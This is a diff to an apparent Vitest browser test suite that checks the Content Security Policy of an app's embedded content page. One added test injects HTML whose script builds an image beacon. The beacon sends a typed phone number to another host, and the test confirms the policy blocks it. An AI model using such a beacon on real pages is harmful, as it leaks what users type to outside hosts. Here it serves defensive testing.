@@ -1,6 +1,7 @@
 import { describe, expect, test } from 'vitest';
-import { contentSecurityPolicy, policySource } from '../vite.config';
-import { freshPhonePerTest, openApp, settledShot, shellTab, shot, submitLogin } from './helpers';
+import { readFileSync } from 'node:fs';
+import { contentPagePolicy, contentSecurityPolicy, policySource, withContentPagePolicy } from '../vite.config';
+import { appUrl, freshPhonePerTest, mockUrl, openApp, settledShot, shellTab, shot, submitLogin } from './helpers';
 
 const session = freshPhonePerTest();
 
@@ -96,6 +97,69 @@ test('the packaged content page shows server HTML with its own styles and script
   );
   expect(heard).toEqual(['rgb(1, 2, 3)', { channel: 'Toaster', message: '已复制' }]);
   expect(violations).toEqual([]);
+});
+
+test('server HTML shows pictures of the bucket; what is typed into it goes to no other host', async () => {
+  const violations = await watchViolations();
+  const { page } = session;
+  await openApp(page);
+  await page.getByText('同意', { exact: true }).waitFor();
+  // The stand-in's own address is another host than the app's: a beacon there must not leave.
+  const outside = `${mockUrl()}/oss/vl/avatar/demo.png?typed=`;
+  const shown = await page.evaluate(
+    (outside) =>
+      new Promise<unknown>((done) => {
+        window.addEventListener('message', (e) => {
+          if ((e.data as { channel?: string })?.channel === 'pictures') done(e.data);
+        });
+        const frame = document.createElement('iframe');
+        frame.setAttribute('sandbox', 'allow-scripts');
+        frame.src = '/web/content.html';
+        frame.addEventListener('load', () => {
+          const html =
+            '<body><img id="bucket" src="/oss/vl/avatar/demo.png"><form><input id="typed" value="13800138000"></form>' +
+            '<script>' +
+            'const settle = (img) => new Promise((r) => { if (img.complete) r(img.naturalWidth); img.onload = img.onerror = () => r(img.naturalWidth); });' +
+            `const beacon = new Image(); beacon.src = ${JSON.stringify(outside)} + document.getElementById("typed").value;` +
+            'Promise.all([settle(document.getElementById("bucket")), settle(beacon)]).then(([bucket, out]) => parent.postMessage({ channel: "pictures", bucket: bucket > 0, out: out > 0 }, "*"));' +
+            '</script></body>';
+          frame.contentWindow?.postMessage({ channel: 'WebContent', html }, '*');
+        }, { once: true });
+        document.body.appendChild(frame);
+      }),
+    outside,
+  );
+  expect(shown).toEqual({ channel: 'pictures', bucket: true, out: false });
+  // The one violation: the beacon, refused by the page's img-src (document.write left Chromium's own report).
+  expect(violations).toHaveLength(1);
+  expect(violations[0]).toContain(`${outside}13800138000`);
+  expect(violations[0]).toContain('img-src');
+});
+
+describe('the policy of the content page', () => {
+  const directives = (policy: string) => Object.fromEntries(policy.split('; ').map((d) => [d.split(' ')[0], d.split(' ').slice(1)]));
+
+  test.each([
+    ['the production bucket', undefined, ["'self'", 'data:', 'blob:', 'https://velmora-agent.oss-cn-hangzhou.aliyuncs.com']],
+    ['another picture host', 'https://img.example.com/vl', ["'self'", 'data:', 'blob:', 'https://img.example.com']],
+    ['a path of the app', '/oss', ["'self'", 'data:', 'blob:']],
+  ])('pictures and media from %s and the app only; no fonts or connections elsewhere', (_name, pictureBase, sources) => {
+    const policy = directives(contentPagePolicy(pictureBase === undefined ? {} : { VITE_PICTURE_BASE: pictureBase }));
+    expect(policy['img-src']).toEqual(sources);
+    expect(policy['media-src']).toEqual(sources);
+    expect(policy['font-src']).toEqual(["'self'", 'data:']);
+    expect(policy['default-src']).toEqual(["'none'"]);
+    expect(policy['form-action']).toEqual(["'none'"]);
+  });
+
+  test('the packaged file admits the app alone, and the policy of the settings takes its place', async () => {
+    const file = readFileSync('public/web/content.html', 'utf8');
+    const meta = (html: string) => /http-equiv="Content-Security-Policy"\s+content="([^"]*)"/.exec(html)?.[1];
+    expect(meta(file)).toBe(contentPagePolicy({ VITE_PICTURE_BASE: '/' }));
+    expect(meta(withContentPagePolicy(file, contentPagePolicy({})))).toBe(contentPagePolicy({}));
+    // The development server gives it the policy of its settings.
+    expect(meta(await (await fetch(`${appUrl()}/web/content.html`)).text())).toBe(contentPagePolicy({ VITE_PICTURE_BASE: '/oss' }));
+  });
 });
 
 describe('the policy a build writes into index.html', () => {
